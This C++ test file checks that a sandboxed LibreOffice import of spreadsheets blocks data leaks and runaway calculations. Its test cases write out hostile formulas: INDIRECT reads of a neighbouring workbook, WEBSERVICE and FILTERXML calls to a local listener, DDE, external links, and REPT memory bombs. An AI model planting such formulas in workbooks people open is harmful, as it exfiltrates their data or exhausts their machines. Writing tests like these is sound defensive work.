// Workbooks from outside whose formulas reach past the file (other workbooks beside it or anywhere,
// addresses on the network, external links, DDE) or would keep LibreOffice busy without end, read
// through the import's own path with the real LibreOffice: the calculation sees nothing but the
// workbook, reaches nothing, and ends within its limit with words a shop understands.
#include "platform/import/CalculatedWorkbook.h"
#include "platform/office/OfficeTestFiles.h"
#include "platform/office/SandboxedCalculation.h"
#include "platform/ui/Progress.h"

#include <QDir>
#include <QFile>
#include <QHostAddress>
#include <QStandardPaths>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <gtest/gtest.h>

#include <ostream>

namespace {

// The workbook beside the imported one, as a shop's own books sit beside a download.
const QString Canary = QStringLiteral("SECRET-XLSX-44");
const QString CanaryFile = QStringLiteral("other-shop-workbook.xlsx");
// The port the shared reproducer sends to; the listener takes it when it is free.
constexpr quint16 ReproducerPort = 47166;

enum class Expect {
    NoOtherValue, // the workbook opens (or is refused), and no cell holds anything from elsewhere
    RefusedInTime, // refused with the time limit's or the memory ceiling's words
};

struct HostileCase {
    const char* name;
    const char* fixture; // a file of the hostile fixtures, or empty: `formula` in B2 of a crafted one
    const char* formula; // %DIR% is the imported file's folder, %PORT% the listener's port
    bool externalLink = false; // the crafted workbook carries an external-link part to the canary
    Expect expect = Expect::NoOtherValue;
};

void PrintTo(const HostileCase& c, std::ostream* out) { *out << c.name; }

const HostileCase HostileCases[] = {
    { "IndirectBesideReproducer", "calc-indirect-reads-workbook-beside-it.xlsx", "" },
    { "IndirectToHttpReproducer", "calc-indirect-sends-cell-of-workbook-beside-it-to-http-127.0.0.1-47166.xlsx", "" },
    { "IndirectBesideLibreOfficeForm", "", R"(INDIRECT("'other-shop-workbook.xlsx'#$Sheet1.A1"))" },
    { "IndirectBesideExcelForm", "", R"(INDIRECT("'[other-shop-workbook.xlsx]Sheet1'!A1"))" },
    { "IndirectAbsolutePath", "", R"(INDIRECT("'file://%DIR%/other-shop-workbook.xlsx'#$Sheet1.A1"))" },
    { "IndirectAbsoluteExcelForm", "", R"(INDIRECT("'%DIR%/[other-shop-workbook.xlsx]Sheet1'!A1"))" },
    { "IndirectHttp", "", R"(INDIRECT("'http://127.0.0.1:%PORT%/leak?a=1'#$Sheet1.A1"))" },
    { "Webservice", "", R"(_xlfn.WEBSERVICE("http://127.0.0.1:%PORT%/webservice"))" },
    { "FilterXmlOfWebservice", "", R"(_xlfn.FILTERXML(_xlfn.WEBSERVICE("http://127.0.0.1:%PORT%/x"),"//a"))" },
    { "ExternalLinkPart", "", "[1]Sheet1!A1", true },
    { "Dde", "", R"(DDE("soffice","%DIR%/other-shop-workbook.xlsx","Sheet1.A1"))" },
    // Where the file is and what machine reads it stay out of the rows too.
    { "CellFilename", "", R"(CELL("filename"))" },
    { "ReptPastTheTimeLimit", "calc-rept-32767-in-100000-cells-libreoffice-past-4-minutes.xlsx", "", false,
        Expect::RefusedInTime },
    { "ReptPastTheMemoryCeiling", "calc-rept-32767-distinct-in-100000-cells-libreoffice-4GB.xlsx", "", false,
        Expect::RefusedInTime },
};

// A crafted order sheet: an order number in A2, `formula` without a result in B2, and a formula
// that is harmless in B3, so the workbook needs calculating whatever B2 holds.
officetest::Parts craftedWorkbook(const QByteArray& formula, bool externalLink)
{
    QByteArray escaped = formula;
    escaped.replace("&", "&amp;").replace("<", "&lt;").replace("\"", "&quot;");
    officetest::Parts parts = officetest::minimalXlsx(
        R"(<row r="1"><c r="A1" t="inlineStr"><is><t>订单号</t></is></c><c r="B1" t="inlineStr"><is><t>金额</t></is></c></row>)"
        R"(<row r="2"><c r="A2" t="inlineStr"><is><t>S001</t></is></c><c r="B2"><f>)"
        + escaped + R"(</f></c></row><row r="3"><c r="B3"><f>2*3</f></c></row>)");
    if (!externalLink)
        return parts;
    const QByteArray rel = "http://schemas.openxmlformats.org/officeDocument/2006/relationships";
    for (auto& [name, data] : parts) {
        if (name == QLatin1String("[Content_Types].xml"))
            data.replace("</Types>",
                R"(<Override PartName="/xl/externalLinks/externalLink1.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.externalLink+xml"/></Types>)");
        else if (name == QLatin1String("xl/workbook.xml"))
            data.replace(
                "</sheets>", R"(</sheets><externalReferences><externalReference r:id="rId9"/></externalReferences>)");
        else if (name == QLatin1String("xl/_rels/workbook.xml.rels"))
            data.replace("</Relationships>",
                R"(<Relationship Id="rId9" Type=")" + rel
                    + R"(/externalLink" Target="externalLinks/externalLink1.xml"/></Relationships>)");
    }
    parts.emplace_back("xl/externalLinks/externalLink1.xml",
        R"(<?xml version="1.0" encoding="UTF-8"?><externalLink xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" )"
        R"(xmlns:r=")"
            + rel
            + R"("><externalBook r:id="rId1"><sheetNames><sheetName val="Sheet1"/></sheetNames></externalBook></externalLink>)");
    parts.emplace_back("xl/externalLinks/_rels/externalLink1.xml.rels",
        R"(<?xml version="1.0" encoding="UTF-8"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">)"
        R"(<Relationship Id="rId1" Type=")"
            + rel + R"(/externalLinkPath" Target="other-shop-workbook.xlsx" TargetMode="External"/></Relationships>)");
    return parts;
}

class HostileWorkbookLibreOfficeTest : public ::testing::TestWithParam<HostileCase> {
protected:
    void SetUp() override
    {
        if (QStandardPaths::findExecutable(QStringLiteral("soffice")).isEmpty())
            GTEST_SKIP() << "LibreOffice is not installed";
        ASSERT_TRUE(m_dir.isValid());
        ASSERT_TRUE(m_home.isValid());
        qputenv("QUORVELLA_HOME", m_home.path().toUtf8());
        // Every request, whatever it carries, is counted; nothing is answered.
        if (!m_listener.listen(QHostAddress::LocalHost, ReproducerPort)) {
            ASSERT_TRUE(m_listener.listen(QHostAddress::LocalHost, 0));
        }
        QObject::connect(&m_listener, &QTcpServer::newConnection, &m_listener, [this] {
            while (QTcpSocket* socket = m_listener.nextPendingConnection()) {
                ++m_connections;
                socket->setParent(&m_listener);
            }
        });
        ASSERT_TRUE(
            QFile::copy(officetest::fixturePath(QStringLiteral("hostile/") + CanaryFile), m_dir.filePath(CanaryFile)));
    }
    void TearDown() override { qunsetenv("QUORVELLA_HOME"); }

    QTemporaryDir m_dir;
    QTemporaryDir m_home;
    QTcpServer m_listener;
    int m_connections = 0;
};

TEST_P(HostileWorkbookLibreOfficeTest, ReadsNothingButTheWorkbookAndEndsInItsLimit)
{
    const HostileCase& c = GetParam();
    const QString file = m_dir.filePath(QStringLiteral("orders.xlsx"));
    if (*c.fixture) {
        ASSERT_TRUE(QFile::copy(officetest::fixturePath(QStringLiteral("hostile/") + QLatin1String(c.fixture)), file));
    } else {
        QByteArray formula(c.formula);
        formula.replace("%DIR%", m_dir.path().toUtf8()).replace("%PORT%", QByteArray::number(m_listener.serverPort()));
        officetest::writeZip(file, craftedWorkbook(formula, c.externalLink));
    }

    ui::ProgressScript progressScript;
    ui::Progress progress(nullptr, QStringLiteral("打开Excel文件"), QString());
    std::unique_ptr<office::Workbook> opened;
    QString refused;
    try {
        // The sheet an import of this file reads: its first.
        const QString sheetName = office::Workbook::open(file)->sheetNames().value(0);
        auto read = imports::openCalculatedWorkbook(progress, file, sheetName);
        ASSERT_TRUE(read.has_value());
        opened = std::move(*read);
    } catch (const office::WorkbookError& error) {
        refused = error.message();
    }

    // A connection that LibreOffice opened is waiting here by now, whether or not it was taken.
    m_listener.waitForNewConnection(0);
    EXPECT_EQ(m_connections, 0);
    EXPECT_FALSE(m_listener.hasPendingConnections());

    if (c.expect == Expect::RefusedInTime) {
        const QString prefix = QStringLiteral("%1：单元格").arg(file);
        EXPECT_TRUE(refused.startsWith(prefix)) << refused.toStdString();
        EXPECT_TRUE(refused.contains(QStringLiteral("（计算超过60秒仍未完成，已停止）"))
            || refused.contains(QStringLiteral("（LibreOffice 在计算中意外中止，文件可能过大，超出了允许使用的内存）")))
            << refused.toStdString();
        return;
    }
    // A workbook whose formulas link to other files is refused naming its cells; one whose
    // formulas only failed opens with errors in those cells. Nothing from elsewhere comes in.
    if (!opened) {
        EXPECT_TRUE(refused.startsWith(QStringLiteral("%1：单元格").arg(file))) << refused.toStdString();
        EXPECT_TRUE(refused.contains(QStringLiteral("!B2"))) << refused.toStdString();
        EXPECT_TRUE(
            refused.endsWith(QStringLiteral("无法用 LibreOffice 计算（文件中的公式引用了其他文件或程序的数据）。"
                                            "请在电子表格程序中打开并保存这个文件后再读取")))
            << refused.toStdString();
        EXPECT_FALSE(refused.contains(Canary)) << refused.toStdString();
        return;
    }
    for (const QString& name : opened->sheetNames()) {
        const office::Sheet& sheet = *opened->sheet(name);
        const office::CellRange range = sheet.usedRange();
        for (int row = range.firstRow; row <= range.lastRow; ++row) {
            for (int column = range.firstColumn; column <= range.lastColumn; ++column) {
                const QString text = sheet.cellText(row, column);
                EXPECT_FALSE(text.contains(Canary)) << name.toStdString() << " " << row << "," << column;
                EXPECT_FALSE(text.contains(m_dir.path())) << text.toStdString();
            }
        }
    }
    const office::Sheet& data = *opened->sheet(opened->sheetNames().front());
    EXPECT_EQ(data.cellText(2, 1), QStringLiteral("S001"));
    EXPECT_EQ(data.cellText(3, 2), QStringLiteral("6"));
    if (QByteArray(c.name) != "CellFilename") {
        EXPECT_EQ(data.cellKind(2, 2), office::CellKind::Error) << data.cellText(2, 2).toStdString();
    }
}

// Where no sandbox can be made (bubblewrap missing, or the system refusing it the namespaces it
// needs), the workbook is refused: LibreOffice is never started outside one.
TEST(CalculatedWorkbookSandboxTest, WithoutASandboxTheWorkbookIsRefusedAndNothingCalculated)
{
    struct Case {
        const char* name;
        QByteArray bwrap; // the body of a bwrap stand-in; none when empty
        QString why;
    };
    const Case cases[] = {
        { "no bubblewrap", {},
            QStringLiteral("没有找到隔离运行 LibreOffice 所需的 bubblewrap（bwrap），为安全起见不进行计算") },
        { "namespaces refused", "echo 'bwrap: No permissions to creating new namespace' >&2\nexit 1\n",
            QStringLiteral("无法建立隔离运行 LibreOffice 的环境（bwrap: No permissions to creating new namespace），"
                           "为安全起见不进行计算") },
    };
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString file = dir.filePath(QStringLiteral("orders.xlsx"));
    officetest::writeZip(file, officetest::minimalXlsx(R"(<row r="2"><c r="B2"><f>2*3</f></c></row>)"));
    const QByteArray savedPath = qgetenv("PATH");
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // A PATH holding a LibreOffice that would leave a mark when started, and the stand-in.
        QTemporaryDir bin;
        ASSERT_TRUE(bin.isValid());
        const QString mark = bin.filePath(QStringLiteral("started"));
        const auto script = [&](const QString& name, const QByteArray& body) {
            QFile program(bin.filePath(name));
            ASSERT_TRUE(program.open(QIODevice::WriteOnly));
            program.write("#!/bin/sh\n" + body);
            program.close();
            program.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        };
        script(QStringLiteral("soffice"), "touch '" + mark.toUtf8() + "'\n");
        if (!c.bwrap.isEmpty())
            script(QStringLiteral("bwrap"), c.bwrap);
        qputenv("PATH", bin.path().toUtf8());
        ui::ProgressScript progressScript;
        ui::Progress progress(nullptr, QStringLiteral("打开Excel文件"), QString());
        QString refused;
        try {
            imports::openCalculatedWorkbook(progress, file, QStringLiteral("Data"));
        } catch (const office::WorkbookError& error) {
            refused = error.message();
        }
        qputenv("PATH", savedPath);
        EXPECT_EQ(refused,
            QStringLiteral("%1：单元格Data!B2是公式，文件中没有计算结果，无法用 LibreOffice 计算（%2）。"
                           "请在电子表格程序中打开并保存这个文件后再读取")
                .arg(file, c.why));
        EXPECT_FALSE(QFile::exists(mark));
    }
}

INSTANTIATE_TEST_SUITE_P(Workbooks, HostileWorkbookLibreOfficeTest, ::testing::ValuesIn(HostileCases),
    [](const ::testing::TestParamInfo<HostileCase>& paramInfo) { return std::string(paramInfo.param.name); });

} // namespace
